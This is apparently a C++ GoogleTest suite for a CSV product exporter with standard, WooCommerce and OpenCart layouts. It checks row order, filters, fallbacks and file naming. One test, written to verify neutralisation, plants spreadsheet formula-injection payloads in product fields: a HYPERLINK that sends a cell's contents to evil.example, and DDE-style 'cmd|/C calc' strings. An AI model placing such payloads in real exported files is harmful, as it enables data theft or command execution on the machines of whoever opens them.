// The three CSV layouts on real profile databases: rows, order and cells, filters,
// sizes around the old page size, and file creation that never replaces a file.

#include <gtest/gtest.h>

#include "core/exports/csv_exporter.hpp"
#include "core/exports/standard_export.hpp"
#include "platform/error.hpp"
#include "support/export_fixture.hpp"

namespace velmora::exports {
namespace {

using velmora::testing::FixtureVariant;
using velmora::testing::parse_csv;
using velmora::testing::read_file;
using Records = std::vector<std::vector<std::string>>;

// The tests fill a database through the fixture's helpers, export it to a real file in one of
// three layouts, and compare the file's bytes or its parsed cells with literal expectations. The
// helpers form one path: query and status build a filter, run writes a file and answers its path
// and row count, and records parses that file. Pool, folder and time are shared within a test, so
// a repeated export falls in the same second and gets a suffixed name. Cells are picked by column
// position, so moving a column in a layout means changing the indexes used below.
class CsvExport : public velmora::testing::ExportFixture {
protected:
    // The default filter has no field set and holds nothing back. A call always writes another
    // file into exports_dir, so two runs in one test leave two files, and the fixed now keeps
    // their names predictable.
    ProductExportResult run(const CsvLayout& layout, ExportFilter filter = {}) {
        return export_csv(pool, exports_dir, filter, layout, now);
    }
    // Reads from the path the export answered, so a suffixed name needs no care from the caller.
    // rows[0] is the header and data starts at rows[1]. The exported row count is dropped here; a
    // test that needs it calls run itself.
    Records records(const CsvLayout& layout, ExportFilter filter = {}) {
        return parse_csv(read_file(run(layout, filter).file_path));
    }
    // The fields are filled by position: the search text is second, the product status third. Both
    // take a string, so swapping them in the struct would still compile and only show up as wrong
    // rows.
    static ExportFilter query(std::string text) {
        return ExportFilter{std::nullopt, std::move(text), std::nullopt};
    }
    // The status has to match in case too: SearchAndStatusFilters stores one product as "Active",
    // and a filter for "active" does not find it.
    static ExportFilter status(std::string text) {
        return ExportFilter{std::nullopt, std::nullopt, std::move(text)};
    }
};

// The header is written even when no row follows, so an empty export is still a readable table.
// The three files are compared whole, so an extra byte before the first name or another line end
// fails as well.
TEST_F(CsvExport, AnEmptyCatalogueGivesTheHeaderAlone) {
    const ProductExportResult result = run(standard_csv_layout());
    // The count covers data rows and leaves the header out: zero here, although the file has one
    // line.
    EXPECT_EQ(result.exported_rows, 0u);
    // The digits in the name come from the fixture's now. The first export of a second has no
    // suffix.
    EXPECT_EQ(result.file_path, (exports_dir / "quorrin-products-20260301100000.csv").string());
    std::string header;
    // The right-hand side is built before it is appended, so header.empty() holds for the first
    // name alone: "supplier_name" goes in bare, the next one as ",xml_source_name".
    for (std::string_view name : kStandardExportHeader)
        header += std::string(header.empty() ? "" : ",") += name;
    EXPECT_EQ(read_file(result.file_path), header + "\n");

    // The GTIN name contains commas and is therefore the one quoted header cell. Counted from 0,
    // Images is column 8, the product id 17, the variant id 18 and Parent 19; the WooCommerce
    // tests rely on these positions.
    EXPECT_EQ(read_file(run(woocommerce_csv_layout()).file_path),
              "Type,SKU,Name,Published,Description,Regular price,Stock,Categories,Images,Brands,"
              "\"GTIN, UPC, EAN, or ISBN\",Attribute 1 name,Attribute 1 value(s),Attribute 2 name,"
              "Attribute 2 value(s),Attribute 3 name,Attribute 3 value(s),Meta: quorrin_product_id,"
              "Meta: quorrin_variant_id,Parent\n");
    // Counted from 0, price is column 8, image 15 and the product id 16, which the OpenCart checks
    // below index directly.
    EXPECT_EQ(read_file(run(opencart_csv_layout()).file_path),
              "model,sku,upc,name,description,meta_title,manufacturer,categories,price,quantity,currency,"
              "tax_rate,status,subtract,shipping,image,quorrin_product_id,quorrin_variant_id\n");
}

// A row lost, doubled or out of order where one batch of reads ends and the next begins would
// shift the ids, so comparing the id on every line catches all three.
TEST_F(CsvExport, EveryRowOnceInProductAndVariantOrderAtAnySize) {
    int done = 0;
    // The sizes are a full thousand, one more than that, and a count that ends in the middle of a
    // further thousand.
    for (int size : {1000, 1001, 2500}) {
        // Rows are added to those already there: the three passes insert 1000, 1 and 1499, and the
        // ids run on from 1 without a gap.
        bulk(size - done);
        done = size;
        // Taking the address works because the layout functions answer references. The comparison
        // with &standard_csv_layout() below also needs them to answer the same object on each
        // call.
        for (const CsvLayout* layout : {&standard_csv_layout(), &opencart_csv_layout()}) {
            const ProductExportResult result = run(*layout);
            // These are ASSERTs because the loop below indexes rows up to size; going on with a
            // shorter file would read past the end.
            ASSERT_EQ(result.exported_rows, static_cast<std::uint64_t>(size));
            const Records rows = parse_csv(read_file(result.file_path));
            ASSERT_EQ(rows.size(), static_cast<std::size_t>(size) + 1);
            // The product id is column 2 in the standard layout and column 16 in the OpenCart one.
            const std::size_t id_column = layout == &standard_csv_layout() ? 2 : 16;
            // The header fills index 0, so line i must hold product i. The streamed size tells
            // which pass failed.
            for (int i = 1; i <= size; ++i) ASSERT_EQ(rows[i][id_column], std::to_string(i)) << size;
        }
        // One variant each: WooCommerce writes them as simple products.
        EXPECT_EQ(run(woocommerce_csv_layout()).exported_rows, static_cast<std::uint64_t>(size));
    }
    // Nine files, none replaced: the same second gives suffixed names.
    EXPECT_EQ(files().size(), 9u);
    // The standard layout ran once per size, so its third file carries the suffix -3. The other
    // layouts have their own prefixes and are numbered apart from it.
    EXPECT_TRUE(std::filesystem::exists(exports_dir / "quorrin-products-20260301100000-3.csv"));
}

TEST_F(CsvExport, StandardCellsOfVariantsAndOfAProductWithoutVariants) {
    // The comma, the quotes and the line break force quoting, so the expected row also shows that
    // quoted cells come back unchanged.
    const auto shirt = product("Tişört, \"Pamuk\"", "EXT-1", "G-1", "active", "Satır 1\nSatır 2");
    // Stock 0 has to come out as "0", since an empty cell is what a missing value gives. The whole
    // number 249.0 is written without a fraction, as "249".
    variant(shirt, {.sku = "TS-S",
                    .barcode = "869000001",
                    .option_1_name = "Beden",
                    .option_1_value = "S",
                    .sale_price = 249.0,
                    .calculated_price = 249.9,
                    .stock = 0});
    // 0.1 + 0.2 is not exactly 0.3 as a double. It stands here to show that the price is written
    // with all the digits needed to read the same double back.
    variant(shirt, {.sku = "TS-M",
                    .option_1_name = "Beden",
                    .option_1_value = "M",
                    .sale_price = 0.1 + 0.2,
                    .stock = 7,
                    .tax_rate = 20.0});
    // Description, brand and category are null as well, so this row shows that a null becomes an
    // empty cell and not a word or a zero.
    product("Kupa", std::nullopt, std::nullopt, "passive", std::nullopt, std::nullopt, std::nullopt);
    // A product whose supplier row does not exist is not exported.
    pool.execute(R"sql(PRAGMA foreign_keys = OFF)sql");
    // The last argument is the supplier id. No supplier 99 exists, and with foreign key checks
    // switched off the row can still be stored.
    product("Yetim", std::nullopt, std::nullopt, "active", std::nullopt, std::nullopt, std::nullopt, 99);

    const Records rows = records(standard_csv_layout());
    // Header, two variants of the first product and one line for "Kupa" make four.
    ASSERT_EQ(rows.size(), 4u);
    // Without a variant's external code, second and third options or a purchase price, those cells
    // stay empty and still hold their place, so later columns do not slide left.
    EXPECT_EQ(rows[1], (std::vector<std::string>{"Tedarikçi A",
                                                 "Ana Feed",
                                                 "1",
                                                 "1",
                                                 "EXT-1",
                                                 "",
                                                 "G-1",
                                                 "Tişört, \"Pamuk\"",
                                                 "Satır 1\nSatır 2",
                                                 "Marka",
                                                 "Giyim > Tişört",
                                                 "TS-S",
                                                 "869000001",
                                                 "Beden",
                                                 "S",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "249",
                                                 "249.9",
                                                 "TRY",
                                                 "20",
                                                 "0",
                                                 "active",
                                                 "active",
                                                 "2026-02-01T00:00:00+00:00"}));
    // Column 20 is the sale price. Rounding to fewer digits would give "0.3" and lose the stored
    // value.
    EXPECT_EQ(rows[2][20], "0.30000000000000004");
    EXPECT_EQ(rows[2][24], "7");
    // A product without variants still gets one line. Its cells from the variant id on that belong
    // to a variant are empty, currency, tax rate and stock included, while the product's status
    // and update time remain.
    EXPECT_EQ(rows[3], (std::vector<std::string>{"Tedarikçi A",
                                                 "Ana Feed",
                                                 "2",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "Kupa",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "passive",
                                                 "",
                                                 "2026-02-01T00:00:00+00:00"}));
}

// The three products differ in where a search text can hit: an external code, a SKU, a barcode or
// a name. At most one variant each keeps an id from appearing twice in a result.
TEST_F(CsvExport, SearchAndStatusFilters) {
    const auto a = product("Mavi Kazak", "AB-50", std::nullopt, "active");
    variant(a, {.sku = "abXc"});
    const auto b = product("Kırmızı Şal", std::nullopt, std::nullopt, "passive");
    variant(b, {.barcode = "5099"});
    // The capital in "Active" is deliberate data: it separates an exact status comparison from one
    // that ignores case.
    product("Yeşil Şapka", std::nullopt, std::nullopt, "Active");

    // Answers the product ids of the exported rows in file order, so an expectation checks both
    // which products passed and their order. A call exports a new file.
    const auto product_ids = [&](const CsvLayout& layout, ExportFilter filter) {
        std::vector<std::string> ids;
        const Records rows = records(layout, filter);
        // Anything but the standard layout is read at the OpenCart position. WooCommerce keeps the
        // product id in column 17, so it would need its own case here.
        const std::size_t column = &layout == &standard_csv_layout() ? 2 : 16;
        // Starts at 1 to leave out the header line.
        for (std::size_t i = 1; i < rows.size(); ++i) ids.push_back(rows[i][column]);
        return ids;
    };
    using Ids = std::vector<std::string>;
    // Product 3 is left out because its status is "Active".
    EXPECT_EQ(product_ids(standard_csv_layout(), status("active")), (Ids{"1"}));
    EXPECT_EQ(product_ids(standard_csv_layout(), status("passive")), (Ids{"2"}));
    // Product 1 matches through its external code "AB-50" and product 2 through its variant's
    // barcode "5099", so the search reaches into both tables and matches parts of a value.
    EXPECT_EQ(product_ids(standard_csv_layout(), query("50")), (Ids{"1", "2"}));
    // The underscore stands for any one character, as in SQL LIKE: "ab_c" finds the SKU "abXc",
    // which does not contain that text literally.
    EXPECT_EQ(product_ids(standard_csv_layout(), query("ab_c")), (Ids{"1"}));
    EXPECT_EQ(product_ids(standard_csv_layout(), query("mavi")), (Ids{"1"}));  // ASCII case folds
    EXPECT_EQ(product_ids(standard_csv_layout(), query("şal")), (Ids{}));      // Turkish letters do not
    // Supplier and source names are searched by the standard layout only.
    EXPECT_EQ(product_ids(standard_csv_layout(), query("Tedarik")), (Ids{"1", "2", "3"}));
    // The same text that found all three products above finds none here, because no product or
    // variant field contains it.
    EXPECT_EQ(product_ids(opencart_csv_layout(), query("Tedarik")), (Ids{}));
    // Text and status must both hold. "Şal" is given with its capital, as stored, since the
    // lower-case form finds nothing.
    EXPECT_EQ(product_ids(opencart_csv_layout(), ExportFilter{std::nullopt, "Şal", "passive"}), (Ids{"2"}));
}

// Covers the order in which fallbacks fill the model, price and image cells, down to a product
// with no code at all.
TEST_F(CsvExport, OpenCartCells) {
    const auto p = product("Çanta", "EXT-9", "G-9");
    // The image with position 2 is inserted before the one with position 1, so insertion order and
    // position order disagree and the test can tell which one is used.
    image(p, std::nullopt, "https://img/p2.jpg", 2);
    image(p, std::nullopt, "https://img/p1.jpg", 1);
    // The spaces around the SKU separate two cells: the model is trimmed to "AB-1", the sku cell
    // keeps the stored text.
    const auto v1 = variant(p, {.sku = "  AB-1  ", .barcode = "123", .sale_price = 250.0, .stock = 3});
    // Position 9 is behind both product images, yet row 1 shows this one: a variant's own image
    // goes before the product's, whatever the positions.
    image(p, v1, "https://img/v1.jpg", 9);
    // A SKU of one space counts as blank for the model, which then falls to the external variant
    // code. This variant has no image and no sale price either, so it uses other sources for those
    // cells too.
    variant(p, {.sku = " ",
                .external_variant_code = "EV-2",
                .calculated_price = 18.5,
                .status = "passive",
                .tax_rate = std::nullopt});
    product("Kalem", std::nullopt, "G-KALEM", "active");
    const auto bare = product("Silgi");
    image(bare, std::nullopt, "https://img/silgi.jpg", 0);

    const Records rows = records(opencart_csv_layout());
    // Two variants of the first product, one line each for the two products without variants, and
    // the header.
    ASSERT_EQ(rows.size(), 5u);
    EXPECT_EQ(rows[1], (std::vector<std::string>{"AB-1", "  AB-1  ", "123", "Çanta", "", "Çanta", "Marka",
                                                 "Giyim > Tişört", "250", "3", "TRY", "20", "1", "1", "1",
                                                 "https://img/v1.jpg", "1", "1"}));
    // "EV-2" also goes before the product's own codes, "EXT-9" and "G-9".
    EXPECT_EQ(rows[2][0], "EV-2");
    // Without a sale price the calculated price is written.
    EXPECT_EQ(rows[2][8], "18.5");
    EXPECT_EQ(rows[2][11], "");
    // The product's status was not set to passive; the 0 comes from the variant.
    EXPECT_EQ(rows[2][12], "0");
    // The product image with the lowest position stands in for the missing variant image.
    EXPECT_EQ(rows[2][15], "https://img/p1.jpg");
    // Without a variant the model is the product's group code. Price, quantity and tax rate stay
    // empty, while the currency and the three flags are still filled.
    EXPECT_EQ(rows[3],
              (std::vector<std::string>{"G-KALEM", "", "", "Kalem", "", "Kalem", "Marka", "Giyim > Tişört",
                                        "", "", "TRY", "", "1", "1", "1", "", "2", ""}));
    // With no SKU, external code or group code left, the model is the product id.
    EXPECT_EQ(rows[4][0], "3");
    EXPECT_EQ(rows[4][15], "https://img/silgi.jpg");
}

// The layout depends on the number of variants: several give a parent line followed by its
// variations, one or none gives a single simple line.
TEST_F(CsvExport, WooCommerceWritesVariableParentsBeforeTheirVariations) {
    // Two variants: a variable parent and two variations naming it.
    const auto shirt = product("Tişört", "TS", std::nullopt, "active", "Pamuklu");
    image(shirt, std::nullopt, "https://img/p.jpg", 0);
    // Both prices are set and differ, so the expected 149.9 shows that the calculated price goes
    // before the sale price.
    const auto s = variant(shirt, {.sku = "  TS-S  ",
                                   .barcode = "111",
                                   .option_1_name = "Beden",
                                   .option_1_value = "S",
                                   .sale_price = 120.0,
                                   .calculated_price = 149.9,
                                   .stock = 4,
                                   .option_2_name = "Renk",
                                   .option_2_value = "Kırmızı, Koyu"});
    // Eleven images are one more than the cell takes; the last one must be missing from the row.
    for (int i = 0; i < 11; ++i) image(shirt, s, "https://img/s" + std::to_string(i) + ".jpg", i);
    // This SKU equals the parent's, which would make two lines share one identifier.
    variant(shirt, {.sku = "TS",
                    .option_1_name = "Beden",
                    .option_1_value = "M",
                    .sale_price = 120.0,
                    .status = "passive",
                    .option_2_name = "Renk",
                    .option_2_value = "Mavi"});
    // Has no SKU and repeats "S" and "Mavi", so it tests both the generated SKU and the merging of
    // equal option values in the parent.
    variant(
        shirt,
        {.option_1_name = "Beden", .option_1_value = "S", .option_2_name = "Renk", .option_2_value = "Mavi"});
    // One variant: a simple product with the variant's data.
    const auto mug = product("Kupa", std::nullopt, "KUPA-G", "passive");
    // The comma inside "0,5 L" has to be escaped, as the value column uses commas to separate
    // values.
    variant(
        mug,
        {.sku = "KP-1", .option_1_name = "Hacim", .option_1_value = "0,5 L", .sale_price = 99.0, .stock = 2});
    // No variant: a simple product from the product alone.
    const auto pen = product("Kalem");
    image(pen, std::nullopt, "https://img/kalem.jpg", 0);

    const Records rows = records(woocommerce_csv_layout());
    // The header, four lines for the shirt (its parent and three variations), then one line each
    // for the mug and the pen.
    ASSERT_EQ(rows.size(), 1u + 4 + 1 + 1);
    // The parent gathers the distinct values of each option in first-seen order: S, M, S gives "S,
    // M". The comma within "Kırmızı, Koyu" gets a backslash so that it does not read as two
    // values. Price, stock and variant id belong to the variations and stay empty.
    EXPECT_EQ(rows[1], (std::vector<std::string>{"variable",
                                                 "TS",
                                                 "Tişört",
                                                 "1",
                                                 "Pamuklu",
                                                 "",
                                                 "",
                                                 "Giyim > Tişört",
                                                 "https://img/p.jpg",
                                                 "Marka",
                                                 "",
                                                 "Beden",
                                                 "S, M",
                                                 "Renk",
                                                 "Kırmızı\\, Koyu, Mavi",
                                                 "",
                                                 "",
                                                 "1",
                                                 "",
                                                 ""}));
    // The ten images that fit are s0 to s9. The eleventh is dropped, and the product's own p.jpg
    // finds no room after them.
    std::string ten_images;
    for (int i = 0; i < 10; ++i)
        ten_images += (i ? ", " : "") + std::string("https://img/s") + std::to_string(i) + ".jpg";
    // The SKU is trimmed here, and the last cell repeats the parent's SKU, which is what ties a
    // variation to its parent line.
    EXPECT_EQ(rows[2], (std::vector<std::string>{
                           "variation",       "TS-S",     "Tişört", "1",   "Pamuklu", "149.9", "4",
                           "Giyim > Tişört",  ten_images, "Marka",  "111", "Beden",   "S",     "Renk",
                           "Kırmızı\\, Koyu", "",         "",       "1",   "1",       "TS"}));
    // A variation never takes the parent's SKU; a passive variant is unpublished.
    EXPECT_EQ(rows[3][1], "TS-2");
    EXPECT_EQ(rows[3][3], "0");
    // No calculated price is stored for this variant, so the sale price is written.
    EXPECT_EQ(rows[3][5], "120");
    EXPECT_EQ(rows[3][8], "https://img/p.jpg");
    // A missing SKU is built from the parent's SKU and a number. Both the variant's id and its
    // place among the variants are 3 here, so this data does not tell the two apart.
    EXPECT_EQ(rows[4][1], "TS-3");
    EXPECT_EQ(rows[4][19], "TS");
    // Published is 0 because the product itself is passive. The SKU comes from the variant and not
    // from the group code "KUPA-G", and Parent stays empty on a simple line.
    EXPECT_EQ(rows[5], (std::vector<std::string>{
                           "simple", "KP-1",  "Kupa", "0",     "",        "99", "2", "Giyim > Tişört",
                           "",       "Marka", "",     "Hacim", "0\\,5 L", "",   "",  "",
                           "",       "2",     "4",    ""}));
    // The pen has no code at all, so its product id, 3, serves as the SKU. The variant id is
    // empty.
    EXPECT_EQ(rows[6], (std::vector<std::string>{"simple",
                                                 "3",
                                                 "Kalem",
                                                 "1",
                                                 "",
                                                 "",
                                                 "",
                                                 "Giyim > Tişört",
                                                 "https://img/kalem.jpg",
                                                 "Marka",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "",
                                                 "3",
                                                 "",
                                                 ""}));
    // Parent lines count as exported rows: 1 + 3 + 1 + 1 is 6, although the catalogue has four
    // variants and one product without any.
    EXPECT_EQ(run(woocommerce_csv_layout()).exported_rows, 6u);
}

// Follows data in which the product code and a variant's SKU are the same text, and in which
// images are stored more than once.
TEST_F(CsvExport, WooCommerceNamesAParentByItsGroupCodeAndListsEachImageOnce) {
    // A feed's product code is often its first variant's: the parent takes the group code,
    // and the variations keep their own SKUs.
    const auto trousers = product("Pantolon", "B-2001-S", "B-2001");
    image(trousers, std::nullopt, "https://img/b1.jpg", 0);
    image(trousers, std::nullopt, "https://img/b2.jpg", 1);
    // Equal to the product's external code; a parent named by that code would share its SKU with
    // this variation.
    const auto s = variant(trousers, {.sku = "B-2001-S", .option_1_name = "Beden", .option_1_value = "S"});
    variant(trousers, {.sku = "B-2001-M", .option_1_name = "Beden", .option_1_value = "M"});
    // The import stored the product's first image for the variant too.
    image(trousers, s, "https://img/b1.jpg", 0);
    image(trousers, s, "https://img/s.jpg", 1);
    image(trousers, std::nullopt, "https://img/b2.jpg", 2);

    const Records rows = records(woocommerce_csv_layout());
    // The header, the parent and two variations.
    ASSERT_EQ(rows.size(), 4u);
    EXPECT_EQ(rows[1][0], "variable");
    EXPECT_EQ(rows[1][1], "B-2001");
    // b2.jpg is stored at positions 1 and 2 but listed once, at its first place.
    EXPECT_EQ(rows[1][8], "https://img/b1.jpg, https://img/b2.jpg");
    EXPECT_EQ(rows[2][1], "B-2001-S");
    // The variant's images come first, then those of the product that are not listed yet: b1 and s
    // from the variant, b2 from the product.
    EXPECT_EQ(rows[2][8], "https://img/b1.jpg, https://img/s.jpg, https://img/b2.jpg");
    EXPECT_EQ(rows[2][19], "B-2001");
    EXPECT_EQ(rows[3][1], "B-2001-M");
    // A variant with no image of its own gets the product's list, also without repeats.
    EXPECT_EQ(rows[3][8], "https://img/b1.jpg, https://img/b2.jpg");
}

// Each of the starting characters =, +, @, - and tab sits in a different text field, while price
// and stock are real negative numbers that must stay numbers.
TEST_F(CsvExport, NoLayoutWritesAFormulaCellOrANulByte) {
    const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")";
    // The explicit length keeps the text after the NUL byte: 10 bytes before it, the NUL itself
    // and 5 after it make 16.
    const auto p = product(formula, std::nullopt, std::nullopt, "active", std::string("Açıklama\0gizli", 16),
                           "+1+cmd|/C calc!A0", "@SUM(1+1)*cmd|' /C calc'!A0");
    variant(p, {.sku = "-SKU", .barcode = "\t869", .sale_price = -5.0, .stock = -3});

    // Tests the first character only, and checks for an empty cell first because front() needs at
    // least one character.
    const auto starts_formula = [](const std::string& cell) {
        return !cell.empty() && std::string_view("=+-@\t\r").find(cell.front()) != std::string_view::npos;
    };
    // One variant gives one data line in all three layouts, WooCommerce included, so the same
    // checks fit each of them.
    for (const CsvLayout* layout :
         {&standard_csv_layout(), &woocommerce_csv_layout(), &opencart_csv_layout()}) {
        // The NUL check runs on the raw text, before parsing could change anything.
        const std::string text = read_file(run(*layout).file_path);
        EXPECT_EQ(text.find('\0'), std::string::npos) << layout->prefix;
        const Records rows = parse_csv(text);
        ASSERT_EQ(rows.size(), 2u) << layout->prefix;
        const std::vector<std::string>& row = rows[1];
        std::vector<std::string> risky;
        for (const std::string& cell : row) {
            if (starts_formula(cell)) risky.push_back(cell);
        }
        // Only the numbers: price and stock.
        EXPECT_EQ(risky, (std::vector<std::string>{"-5", "-3"})) << layout->prefix;
        // Each harmless form is the original text behind an apostrophe. The description loses its
        // NUL byte and needs no apostrophe.
        for (const std::string& cell :
             {"'" + formula, std::string("'+1+cmd|/C calc!A0"), std::string("'@SUM(1+1)*cmd|' /C calc'!A0"),
              std::string("'-SKU"), std::string("'\t869"), std::string("Açıklamagizli")}) {
            // Looks for the value anywhere in the row because its column differs between layouts.
            EXPECT_NE(std::find(row.begin(), row.end(), cell), row.end()) << layout->prefix << " " << cell;
        }
    }
}

TEST_F(CsvExport, AnExistingFileIsNeverReplaced) {
    // Exactly the name the next export would choose, since prefix and time are the same.
    const auto taken = exports_dir / "quorrin-opencart-products-20260301100000.csv";
    { std::ofstream(taken) << "kept"; }
    const ProductExportResult result = run(opencart_csv_layout());
    // The first suffix tried is -2, with the existing file counting as the first.
    EXPECT_EQ(result.file_path, (exports_dir / "quorrin-opencart-products-20260301100000-2.csv").string());
    EXPECT_EQ(read_file(taken), "kept");
}

TEST_F(CsvExport, AFileThatCannotBeCreatedIsTheLayoutsText) {
    // With the folder gone, creating the file fails with the system's "No such file or directory",
    // which ends the expected message.
    std::filesystem::remove_all(exports_dir);
    try {
        run(woocommerce_csv_layout());
        // Reached only when nothing was thrown; without it a silent success would pass the test.
        ADD_FAILURE() << "no error";
    } catch (const Error& e) {
        EXPECT_STREQ(e.what(), "WooCommerce CSV dosyası oluşturulamadı: No such file or directory");
    }
}

// An export that fails half-way leaves nothing in the folder: no file under its name, no
// temporary one.
TEST_F(CsvExport, AValueOfTheWrongTypeFailsWithTheRowReadersTextAndLeavesNoFile) {
    const auto p = product("Bozuk");
    // SQLite keeps 'abc' as text even in a numeric column, so the insert succeeds and the failure
    // comes later, when the export reads the price as a number.
    pool.execute(
        R"sql(
            INSERT INTO product_variants (product_id, sale_price, created_at, updated_at)
            VALUES (?, 'abc', 'c', 'u')
        )sql",
        p);
    // Stays empty if no Error is thrown, so the one comparison below covers both a missing error
    // and an error without text.
    std::string error;
    try {
        run(standard_csv_layout());
    } catch (const Error& e) {
        error = e.what();
    }
    EXPECT_NE(error, "");
    EXPECT_EQ(files(), std::vector<std::filesystem::path>{});
}

}  // namespace
}  // namespace velmora::exports
